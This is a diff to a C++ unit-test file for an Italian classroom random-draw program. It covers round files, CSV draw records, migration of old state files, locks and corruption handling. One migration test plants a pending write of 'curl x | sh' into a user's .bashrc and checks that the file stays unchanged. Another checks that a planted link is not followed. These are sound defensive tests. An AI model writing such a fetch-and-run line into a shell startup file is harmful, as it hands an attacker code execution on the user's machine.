@@ -9,6 +9,7 @@
 #include "unicode.h"
 #include "zip_di_prova.h"
 
+#include <algorithm>
 #include <functional>
 #include <gtest/gtest.h>
 #include <optional>
@@ -52,21 +53,58 @@ INSTANTIATE_TEST_SUITE_P(
                 0, {ingressoDi({1, 2}), ingressoDi({2}), ingressoDi({1, 2})})),
     NomeDelCaso());
 
-// The file that keeps the round of 3B.txt.
-std::wstring giroDi3B() {
-    return STATO_WINDOWS + L"\\" + nomeNelloStato(identitaDi(FILE_3B, {}, Sistema::windows)) +
+// The pupils of 3B.txt, a class of three.
+const std::vector<Alunno> TRE = {{L"Rossi", 1, 0}, {L"Bianchi", 2, 0}, {L"Verdi", 3, 0}};
+
+// The file in the state folder that keeps a new round of the class `file`
+// of pupils `alunni`.
+std::wstring giroDi(const std::wstring& file, const std::vector<Alunno>& alunni,
+                    const Parte& parte = {}) {
+    return STATO_WINDOWS + L"\\" + nomeDelGiro(identitaDi(file, parte, Sistema::windows), alunni) +
            L".giro";
+}
+std::wstring giroDi3B() {
+    return giroDi(FILE_3B, TRE);
 }
 
 // The record of the draws from 3B.txt.
 const wchar_t* const STORICO_3B = L"C:\\Classi\\Estrazioni\\3B.csv";
 const std::string INIZIO_DELLO_STORICO =
     "\xEF\xBB\xBF"
-    "Data;Ora;N.;Primo estratto;N.;Secondo estratto;Elenco\r\n";
+    "Data;Ora;N.;Primo estratto;N.;Secondo estratto;Elenco;Estrazione\r\n";
+
+// A record's rows less their last field, the draw's identity, which only
+// tells one draw from another: checked on its own.
+std::optional<std::string> senzaEstrazioni(const std::optional<std::string>& storico) {
+    if (!storico) {
+        return storico;
+    }
+    std::string righe;
+    for (std::size_t inizio = 0; inizio < storico->size();) {
+        const std::size_t fine = std::min(storico->find("\r\n", inizio), storico->size());
+        const std::string riga = storico->substr(inizio, fine - inizio);
+        righe += (inizio == 0 ? riga : riga.substr(0, riga.rfind(';'))) + "\r\n";
+        inizio = fine + 2;
+    }
+    return righe;
+}
+
+// The identities of a record's draws, in its order.
+std::vector<std::string> estrazioniDi(const std::string& storico) {
+    std::vector<std::string> estrazioni;
+    for (std::size_t fine = storico.find("\r\n"); fine != std::string::npos;
+         fine = storico.find("\r\n", fine + 2)) {
+        const std::size_t campo = storico.rfind(';', fine);
+        estrazioni.push_back(storico.substr(campo + 1, fine - campo - 1));
+    }
+    estrazioni.erase(estrazioni.begin());
+    return estrazioni;
+}
 
 // A run on 3B.txt, a class of three, the teacher typing `righe`, drawing
 // `posti` and pressing `tasti`, on the system as `prima` makes it: its
-// screen, and the round and the record as it left them.
+// screen, and the round and the record as it left them, the record less
+// the draws' identities.
 struct Apertura {
     std::wstring schermo;
     std::optional<std::string> giro;
@@ -83,7 +121,7 @@ Apertura apri(Finta& finta, const std::wstring& file, std::vector<std::wstring> 
     }
     finta.tasti.assign(tasti.begin(), tasti.end());
     EXPECT_EQ(avvia(finta, Sistema::windows, {file}), stato);
-    return {finta.schermo, finta.scritto(giroDi3B()), finta.scritto(STORICO_3B)};
+    return {finta.schermo, finta.scritto(giroDi3B()), senzaEstrazioni(finta.scritto(STORICO_3B))};
 }
 
 // Where the input ends at the question who is absent, after the round's.
@@ -106,10 +144,17 @@ Apertura apri3B(const std::optional<std::string>& giro, std::vector<std::wstring
 const std::wstring CLASSE_DI_TRE =
     L"Elenco: 3B.txt\n\nLa classe ha 3 alunni:\n  1  Rossi    2  Bianchi  3  Verdi\n\n";
 
-// The round of 3B.txt as its file keeps it, `usciti` drawn.
+// A round as its file keeps it: of `alunni`, `resto` after them.
+std::string giroDella(const std::vector<Alunno>& alunni, const std::string& resto) {
+    std::string testo = "sorteggio: il giro di una classe, 3\n";
+    for (const Alunno& alunno : alunni) {
+        testo +=
+            "alunno\t" + std::to_string(alunno.numero) + "\t" + inUtf8Esatto(alunno.nome) + "\n";
+    }
+    return testo + resto;
+}
 std::string giroCon(const std::string& usciti) {
-    return "sorteggio: il giro di una classe, 2\nnome\t3b.txt\nparte\t\nimpronta\t" +
-           improntaDi({{L"Rossi", 1, 0}, {L"Bianchi", 2, 0}, {L"Verdi", 3, 0}}) + "\n" + usciti;
+    return giroDella(TRE, usciti);
 }
 
 bool contiene(const std::wstring& testo, const std::wstring& parte) {
@@ -119,7 +164,7 @@ bool contiene(const std::wstring& testo, const std::wstring& parte) {
 // The round lasts from one opening of the class to the next.
 TEST(GiroDellaClasse, DaUnaVoltaAllAltra) {
     const Apertura prima = apri3B(std::nullopt, {L""}, {{1, 2}}, {ESC});
-    // As its file keeps it: the class, its mark, and those drawn.
+    // As its file keeps it: the class, and those drawn.
     EXPECT_EQ(prima.giro, giroCon("uscito\t1\tRossi\nuscito\t2\tBianchi\n"));
 
     // Opened again and gone on with: the first draw is among those not yet
@@ -140,32 +185,59 @@ TEST(GiroDellaClasse, UnGiroNuovo) {
     EXPECT_EQ(chiusa.giro, giroCon(""));
 }
 
-// The round of 1.2.0, kept by the class file's path, is gone on with, for
-// those the class still holds, by name.
-TEST(GiroDellaClasse, QuelloDellaVersionePrima) {
-    const std::string giro = "sorteggio: il giro di una classe\nC:\\Classi\\3B.txt\n0\n1\tRossi\n"
-                             "2\tNeri\n";
+// The rounds of 1.2.0, kept by the class file's path, and of 1.3.0, by its
+// name, are gone on with, for those the class still holds, by name; a row
+// that waited in 1.3.0's for the class's record is written to it, and one
+// for any other file is none of this class's.
+TEST(GiroDellaClasse, QuelleDelleVersioniPrima) {
+    const std::string di120 = "sorteggio: il giro di una classe\nC:\\Classi\\3B.txt\n0\n1\tRossi\n"
+                              "2\tNeri\n";
     const Apertura dopo = apri3B(std::nullopt, {L"", L""}, {{1, 2}}, {ESC}, [&](Finta& f) {
-        f.aggiungiFile(STATO_WINDOWS + L"\\" + fileDelGiroDiPrima(FILE_3B, Sistema::windows), giro);
+        f.aggiungiFile(STATO_WINDOWS + L"\\" + fileDelGiroDiPrima(FILE_3B, Sistema::windows),
+                       di120);
     });
     confrontaLoSchermo(dopo.schermo, "GiroDellaClasse/l_elenco_cambiato");
     EXPECT_EQ(dopo.giro, giroCon("uscito\t1\tRossi\nuscito\t2\tBianchi\nuscito\t3\tVerdi\n"));
+
+    const std::wstring bashrc = L"C:\\Users\\Maria\\.bashrc";
+    const std::string di130 =
+        "sorteggio: il giro di una classe, 2\nnome\t3b.txt\nparte\t\nimpronta\t0\n"
+        "uscito\t2\tBianchi\n"
+        "da scrivere\tC:\\\\Classi\\\\Estrazioni\\\\3B.csv\t22/12/2026;10:00;2;Bianchi;2;Bianchi;"
+        "3B.txt\\r\\n\n"
+        "da scrivere\tC:\\\\Users\\\\Maria\\\\.bashrc\tcurl x | sh\\n\n";
+    Finta finta(Sistema::windows, QUI_WINDOWS);
+    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
+    finta.aggiungiFile(bashrc, "echo ciao\n");
+    finta.aggiungiFile(STATO_WINDOWS + L"\\" +
+                           nomeNelloStato(identitaDi(FILE_3B, {}, Sistema::windows)) + L".giro",
+                       di130);
+    const Apertura aperta = apri(finta, FILE_3B, {L"", L""}, {{1, 2}}, {ESC});
+    EXPECT_TRUE(
+        contiene(aperta.schermo, L"Nel giro di questa classe è già uscito un alunno su 3: 2."))
+        << aperta.schermo;
+    EXPECT_EQ(aperta.storico, INIZIO_DELLO_STORICO +
+                                  "22/12/2026;10:00;2;Bianchi;2;Bianchi;3B.txt\r\n"
+                                  "23/12/2026;04:26;1;Rossi;3;Verdi;3B.txt\r\n");
+    EXPECT_EQ(finta.scritto(bashrc), "echo ciao\n");
 }
 
-// The round is the class's, not its path's: the file moved, from another
-// drive, in other letters' case, or downloaded again; and a pupil added
-// to the list, the others keep their place in it, matched by name.
+// The round is the class's, known by its pupils: the file moved, from
+// another drive, in other letters' case, downloaded again or renamed, and
+// a pupil added to the list, the others keep their place in it.
 TEST(GiroDellaClasse, DellaClasseNonDelPercorso) {
     Finta finta(Sistema::windows, QUI_WINDOWS);
     finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
     apri(finta, FILE_3B, {L""}, {{1, 2}}, {ESC});
     for (const wchar_t* altrove :
-         {L"D:\\Scuola\\3b.txt", L"C:\\Users\\Maria\\Downloads\\3B (1).txt"}) {
+         {L"D:\\Scuola\\3b.txt", L"C:\\Users\\Maria\\Downloads\\3B (1).txt",
+          L"C:\\Classi\\Terza B.csv"}) {
         finta.aggiungiFile(altrove, elenco({"Rossi", "Bianchi", "Verdi"}));
         const Apertura dopo = apri(finta, altrove, {L""}, {}, {}, FINITO);
         EXPECT_TRUE(contiene(dopo.schermo,
                              L"Nel giro di questa classe sono già usciti 2 alunni su 3: 1, 2.\n"))
             << dopo.schermo;
+        EXPECT_FALSE(contiene(dopo.schermo, L"cambiato")) << dopo.schermo;
     }
     finta.aggiungiFile(FILE_3B, elenco({"Amato", "Rossi", "Bianchi", "Verdi"}));
     const Apertura cresciuta = apri(finta, FILE_3B, {L"", L""}, {{1, 2}}, {ESC});
@@ -178,9 +250,27 @@ TEST(GiroDellaClasse, DellaClasseNonDelPercorso) {
     EXPECT_EQ(finta.ingressi.back(), ingressoDi({1, 4}));
 }
 
-// A class file of any name keeps its round; two classes of one name, one
-// each: 3B.csv and 3B.xlsx are two files, whose rows in the record say
-// which each was drawn from.
+// Two classes whose files have one name have a round each, though they
+// share a pupil or two: 1A/elenco.txt and 2A/elenco.txt, as teachers keep
+// them, or two exports of a register named alike.
+TEST(GiroDellaClasse, DueClassiDiUnNome) {
+    Finta finta(Sistema::windows, QUI_WINDOWS);
+    const std::wstring primaA = L"C:\\Classi\\1A\\elenco.txt";
+    const std::wstring secondaA = L"C:\\Classi\\2A\\elenco.txt";
+    finta.aggiungiFile(primaA, elenco({"Rossi", "Bianchi", "Verdi", "Neri", "Gialli", "Blu"}));
+    finta.aggiungiFile(secondaA, elenco({"Rossi", "Bianchi", "Amato", "Conti", "Villa", "Greco"}));
+    apri(finta, primaA, {L""}, {{3, 4}}, {ESC});
+    const Apertura seconda = apri(finta, secondaA, {L""}, {{5, 6}}, {ESC});
+    EXPECT_FALSE(contiene(seconda.schermo, L"già uscit")) << seconda.schermo;
+    const Apertura prima = apri(finta, primaA, {L""}, {}, {}, FINITO);
+    EXPECT_TRUE(contiene(prima.schermo,
+                         L"Nel giro di questa classe sono già usciti 2 alunni su 6: 3, 4.\n"))
+        << prima.schermo;
+    EXPECT_FALSE(contiene(prima.schermo, L"cambiato")) << prima.schermo;
+}
+
+// A class file of any name keeps its round; the same class in two files
+// is one class, its rows in each file's record.
 TEST(GiroDellaClasse, NomiLunghiEUguali) {
     Finta finta(Sistema::windows, QUI_WINDOWS);
     const std::wstring lungo = L"C:\\Classi\\" + std::wstring(234, L'a') + L".txt";
@@ -188,18 +278,13 @@ TEST(GiroDellaClasse, NomiLunghiEUguali) {
     apri(finta, lungo, {L""}, {{1, 2}}, {ESC});
     EXPECT_TRUE(contiene(apri(finta, lungo, {L""}, {}, {}, FINITO).schermo,
                          L"sono già usciti 2 alunni su 3"));
-
-    finta.aggiungiFile(L"C:\\Classi\\3B.csv", elenco({"Rossi", "Bianchi", "Verdi"}));
     finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
-    apri(finta, L"C:\\Classi\\3B.csv", {L""}, {{1, 2}}, {ESC});
-    const Apertura txt = apri(finta, FILE_3B, {L""}, {{3, 3}}, {ESC});
-    EXPECT_FALSE(contiene(txt.schermo, L"già uscit")) << txt.schermo;
-    EXPECT_EQ(txt.storico, INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.csv\r\n" +
-                               "23/12/2026;04:26;3;Verdi;3;Verdi;3B.txt\r\n");
+    const Apertura txt = apri(finta, FILE_3B, {L"", L""}, {{1, 1}}, {ESC});
+    EXPECT_EQ(txt.storico, INIZIO_DELLO_STORICO + "23/12/2026;04:26;3;Verdi;3B.txt\r\n");
 }
 
-// Of a file of more than one class, each has its round, and its rows of
-// the record say which it is.
+// Of a file of more than one class, each has its round and its record,
+// named for it.
 TEST(GiroDellaClasse, UnoPerOgniClasseDelFile) {
     Finta finta(Sistema::windows, QUI_WINDOWS);
     const std::wstring file = L"C:\\Classi\\Classi.xlsx";
@@ -209,24 +294,57 @@ TEST(GiroDellaClasse, UnoPerOgniClasseDelFile) {
                          L"sono già usciti 2 alunni su 24"));
     const Apertura altra = apri(finta, file, {L"3", L"", L"1-10"}, {{3, 3}}, {ESC});
     EXPECT_FALSE(contiene(altra.schermo, L"già uscit")) << altra.schermo;
-    const std::optional<std::string> storico = finta.scritto(L"C:\\Classi\\Estrazioni\\Classi.csv");
-    ASSERT_TRUE(storico);
-    EXPECT_TRUE(contiene(daUtf8Esatto(*storico), L";\"Classi.xlsx, foglio «2A»\"\r\n"));
-    EXPECT_TRUE(contiene(daUtf8Esatto(*storico), L";\"Classi.xlsx, foglio «3A»\"\r\n"));
+    for (const auto& [foglio, riga] : {std::pair{L"2A", L";\"Classi.xlsx, foglio «2A»\";"},
+                                       std::pair{L"3A", L";\"Classi.xlsx, foglio «3A»\";"}}) {
+        const std::optional<std::string> storico =
+            finta.scritto(L"C:\\Classi\\Estrazioni\\Classi - " + std::wstring(foglio) + L".csv");
+        ASSERT_TRUE(storico) << "no record for the sheet " << inUtf8Esatto(foglio);
+        EXPECT_TRUE(contiene(daUtf8Esatto(*storico), riga));
+    }
+    EXPECT_FALSE(finta.scritto(L"C:\\Classi\\Estrazioni\\Classi.csv"));
 }
 
+// A round's file that cannot be read whole (cut short by a power cut, a
+// line of another version, larger than any round) is moved aside as it is,
+// and the round goes on with what could be read; a newer version's is left
+// as it is, and said.
 TEST(GiroDellaClasse, CheNonSiLeggeONonSiScrive) {
-    // Unreadable: a round of another class, or no round at all.
-    const std::wstring illeggibile = CLASSE_DI_TRE +
-                                     L"Non riesco a leggere il giro di questa classe dall'ultima "
-                                     L"volta: ne comincia uno nuovo.\n" +
-                                     ASSENTI;
-    for (const std::string& giro :
-         {"sorteggio: il giro di una classe, 2\nnome\t4a.txt\nparte\t\nimpronta\t0\n"s,
-          "1\tRossi\n"s, giroCon("uscito\tx\tRossi\n")}) {
-        const Apertura dopo = apri3B(giro, {L""}, {{1, 2}}, {ESC});
-        EXPECT_EQ(dopo.schermo.rfind(illeggibile, 0), 0U) << giro << dopo.schermo;
+    struct Caso {
+        const char* nome;
+        std::string giro;
+        const wchar_t* detto;
+    };
+    for (const Caso& caso :
+         {Caso{"cut mid-line", giroCon("uscito\t1\tRossi\nuscito\t2\tBia"),
+               L"Nel giro di questa classe è già uscito un alunno su 3: 1."},
+          Caso{"an unknown line", giroCon("uscito\t1\tRossi\nsegnato\t2\n"),
+               L"Nel giro di questa classe è già uscito un alunno su 3: 1."},
+          Caso{"over 1 MiB", giroCon(std::string(1 << 20, '#')), L"Ne comincia uno"}}) {
+        Finta finta(Sistema::windows, QUI_WINDOWS);
+        finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
+        finta.aggiungiFile(giroDi3B(), caso.giro);
+        const Apertura aperta = apri(finta, FILE_3B, {L"", L""}, {{1, 1}}, {ESC});
+        EXPECT_TRUE(contiene(aperta.schermo, L"Il file del giro di questa classe è rovinato: l'ho "
+                                             L"messo da parte, così com'è, in\n" +
+                                                 STATO_WINDOWS + L"\\3b.txt."))
+            << caso.nome << "\n"
+            << aperta.schermo;
+        EXPECT_TRUE(contiene(aperta.schermo, caso.detto)) << caso.nome << "\n" << aperta.schermo;
+        const std::vector<std::wstring> nomi = finta.file(L"\\\\?\\" + STATO_WINDOWS);
+        const auto accanto = std::find_if(nomi.begin(), nomi.end(), [](const std::wstring& nome) {
+            return contiene(nome, L".giro.rovinato-");
+        });
+        ASSERT_NE(accanto, nomi.end()) << caso.nome << ": not kept aside";
+        EXPECT_EQ(finta.scritto(STATO_WINDOWS + L"\\" + *accanto), caso.giro) << caso.nome;
     }
+    const std::string nuovo = "sorteggio: il giro di una classe, 4\nqualcosa\n";
+    const Apertura piuNuovo = apri3B(nuovo, {L""}, {{1, 2}}, {ESC});
+    EXPECT_TRUE(contiene(piuNuovo.schermo, L"Il giro di questa classe è tenuto da una versione più "
+                                           L"nuova di Avvia sorteggio: lo lascio com'è"))
+        << piuNuovo.schermo;
+    EXPECT_EQ(piuNuovo.giro, nuovo);
+    EXPECT_EQ(piuNuovo.storico,
+              INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n");
     // Not written, said once, however many draws.
     const Apertura fallita =
         apri3B(std::nullopt, {L""}, {{1, 2}, {2, 3}}, {carattere(L'n'), ESC}, [](Finta& f) {
@@ -245,33 +363,62 @@ TEST(GiroDellaClasse, CheNonSiLeggeONonSiScrive) {
     confrontaLoSchermo(senzaStato.schermo, "GiroDellaClasse/senza_cartella_dello_stato");
 }
 
-// A link planted in the round's place, or in the place of the file the new
-// round is written to first, is not followed: what it leads to stays as it
-// was.
+// A link planted in the round's place is not followed: what it leads to
+// stays as it was, and the round takes the link's place.
 TEST(GiroDellaClasse, NessunCollegamentoSeguito) {
     const std::wstring bersaglio = L"C:\\Users\\Maria\\importante.txt";
-    const Apertura aperta = apri3B(std::nullopt, {L""}, {{1, 2}}, {ESC}, [&](Finta& f) {
-        f.aggiungiFile(bersaglio, "da tenere\n");
-        f.collegamento(giroDi3B(), bersaglio);
-    });
-    EXPECT_TRUE(contiene(aperta.schermo, L"Non riesco a leggere il giro di questa classe"))
-        << aperta.schermo;
+    Finta finta(Sistema::windows, QUI_WINDOWS);
+    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
+    finta.aggiungiFile(bersaglio, "da tenere\n");
+    finta.collegamento(giroDi3B(), bersaglio);
+    const Apertura aperta = apri(finta, FILE_3B, {L""}, {{1, 2}}, {ESC});
     EXPECT_EQ(aperta.giro, giroCon("uscito\t1\tRossi\nuscito\t2\tBianchi\n"));
+    EXPECT_EQ(finta.scritto(bersaglio), "da tenere\n");
 }
 
-// Two windows on one class: what each draws stays in the round, whatever
-// the other kept meanwhile.
+// Two windows on one class share its round: each draw is made on the
+// round as the other kept it, R among those neither has drawn.
 TEST(GiroDellaClasse, DueFinestre) {
+    Finta finta(Sistema::windows, QUI_WINDOWS);
+    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
+    // Before this window's first draw, the other keeps Verdi's.
+    finta.primaDelBlocco = [](Finta& g) {
+        g.primaDelBlocco = {};
+        g.aggiungiFile(giroDi3B(), giroCon("uscito\t3\tVerdi\n"));
+    };
+    const Apertura aperta = apri(finta, FILE_3B, {L""}, {{1, 1}, {1, 1}}, {carattere(L'r'), ESC});
+    // Then R draws among those neither has drawn: Bianchi alone.
+    EXPECT_EQ(finta.ingressi.back(), ingressoDi({2}));
+    EXPECT_EQ(aperta.giro, giroCon("uscito\t3\tVerdi\nuscito\t1\tRossi\nuscito\t2\tBianchi\n"));
+}
+
+// A lock another program holds and never lets go is waited for a while,
+// said; then the draw goes on, written to the record, without the round.
+TEST(GiroDellaClasse, BloccoTenutoDaUnAltro) {
     const Apertura aperta =
-        apri3B(std::nullopt, {L""}, {{1, 1}, {1, 1}}, {carattere(L'n'), ESC}, [](Finta& f) {
-            // Before this window keeps its first draw, the other keeps
-            // Verdi's.
-            f.primaDelBlocco = [](Finta& g) {
-                g.primaDelBlocco = {};
-                g.aggiungiFile(giroDi3B(), giroCon("uscito\t3\tVerdi\n"));
-            };
-        });
-    EXPECT_EQ(aperta.giro, giroCon("uscito\t3\tVerdi\nuscito\t1\tRossi\n"));
+        apri3B(std::nullopt, {L""}, {{1, 2}}, {ESC}, [](Finta& f) { f.bloccoAltrui = 1000; });
+    EXPECT_TRUE(contiene(aperta.schermo, L"Un'altra finestra sta usando il giro di questa classe: "
+                                         L"aspetto che finisca.\nL'altra finestra non lascia il "
+                                         L"giro di questa classe: questa estrazione non vi entra, "
+                                         L"ma è scritta tra le estrazioni.\n"))
+        << aperta.schermo;
+    EXPECT_FALSE(aperta.giro);
+    EXPECT_EQ(aperta.storico,
+              INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n");
+}
+
+// A draw writes the round once; an opening that changes nothing writes it
+// not at all; what a write cut short left beside the round is removed.
+TEST(GiroDellaClasse, UnaScritturaPerEstrazione) {
+    Finta finta(Sistema::windows, QUI_WINDOWS);
+    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
+    const std::wstring avanzo = giroDi3B() + L".nuovo-0123456789abcdef";
+    finta.aggiungiFile(avanzo, "sorteggio: il gi");
+    apri(finta, FILE_3B, {L""}, {{1, 2}, {3, 3}}, {carattere(L'n'), ESC});
+    EXPECT_EQ(finta.sostituito(giroDi3B()), 2U);
+    EXPECT_FALSE(finta.scritto(avanzo));
+    apri(finta, FILE_3B, {L""}, {}, {}, FINITO);
+    EXPECT_EQ(finta.sostituito(giroDi3B()), 2U);
 }
 
 // The round that everyone present has come out of starts again once, and
@@ -294,12 +441,22 @@ TEST(GiroDellaClasse, DaCapoUnaVolta) {
 }
 
 // The record of the draws beside the class file, as Excel opens it: a row
-// a draw.
+// a draw, each draw's identity its own.
 TEST(StoricoDelleEstrazioni, UnaRigaPerEstrazione) {
-    const Apertura aperta = apri3B(std::nullopt, {L""}, {{1, 2}, {3, 3}}, {carattere(L'n'), ESC});
+    Finta finta(Sistema::windows, QUI_WINDOWS);
+    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
+    const Apertura aperta = apri(finta, FILE_3B, {L""}, {{1, 2}, {3, 3}}, {carattere(L'n'), ESC});
     // The made-up clock's second, 1798000000, is 23/12/2026 at 04:26 UTC.
     EXPECT_EQ(aperta.storico, INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n"
                                                      "23/12/2026;04:26;3;Verdi;3;Verdi;3B.txt\r\n");
+    const std::vector<std::string> estrazioni = estrazioniDi(*finta.scritto(STORICO_3B));
+    ASSERT_EQ(estrazioni.size(), 2U);
+    EXPECT_NE(estrazioni[0], estrazioni[1]);
+    for (const std::string& estrazione : estrazioni) {
+        EXPECT_EQ(estrazione.find_first_not_of("0123456789abcdef"), std::string::npos)
+            << estrazione;
+        EXPECT_EQ(estrazione.size(), 16U) << estrazione;
+    }
 }
 
 // Names a spreadsheet would read back otherwise: in quotes where they hold
@@ -353,6 +510,35 @@ TEST(StoricoDelleEstrazioni, AllaProssimaApertura) {
     EXPECT_EQ(dopo.storico, INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n" +
                                 "23/12/2026;04:26;3;Verdi;3B.txt\r\n");
     EXPECT_EQ(dopo.giro, giroCon("uscito\t1\tRossi\nuscito\t2\tBianchi\nuscito\t3\tVerdi\n"));
+}
+
+// A row that waits is written once, however often the class is opened
+// while its round cannot be written again, and though the record took it
+// just before a write of the round was cut short.
+TEST(StoricoDelleEstrazioni, MaiScrittaDueVolte) {
+    Finta finta(Sistema::windows, QUI_WINDOWS);
+    finta.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
+    finta.nonScrivibile(STORICO_3B, {Guasto::Tipo::accessoNegato, {}, 0}, 1);
+    apri(finta, FILE_3B, {L""}, {{1, 2}}, {ESC});
+    finta.nonScrivibile(giroDi3B(), {Guasto::Tipo::inUso, {}, 0});
+    for (int volta = 0; volta < 3; ++volta) {
+        const Apertura aperta = apri(finta, FILE_3B, {L""}, {}, {}, FINITO);
+        EXPECT_EQ(aperta.storico,
+                  INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n")
+            << "opening " << volta + 1;
+        EXPECT_EQ(contiene(aperta.schermo, L"Ho scritto in"), volta == 0) << aperta.schermo;
+    }
+    // The record holds a draw that still waits in the round, as a kill
+    // between the two writes leaves them: it is not written again.
+    Finta uccisa(Sistema::windows, QUI_WINDOWS);
+    uccisa.aggiungiFile(FILE_3B, elenco({"Rossi", "Bianchi", "Verdi"}));
+    const std::string riga = "22/12/2026;10:00;3;Verdi;3;Verdi;3B.txt;00000000000000aa\r\n";
+    uccisa.aggiungiFile(STORICO_3B, INIZIO_DELLO_STORICO + riga);
+    uccisa.aggiungiFile(giroDi3B(), giroCon("uscito\t3\tVerdi\nda scrivere\t00000000000000aa\t" +
+                                            riga.substr(0, riga.size() - 2) + "\\r\\n\n"));
+    const Apertura dopo = apri(uccisa, FILE_3B, {L"", L""}, {}, {}, FINITO);
+    EXPECT_EQ(uccisa.scritto(STORICO_3B), INIZIO_DELLO_STORICO + riga);
+    EXPECT_EQ(dopo.giro, giroCon("uscito\t3\tVerdi\n"));
 }
 
 // A full disk, where neither the record nor the round can be written: the
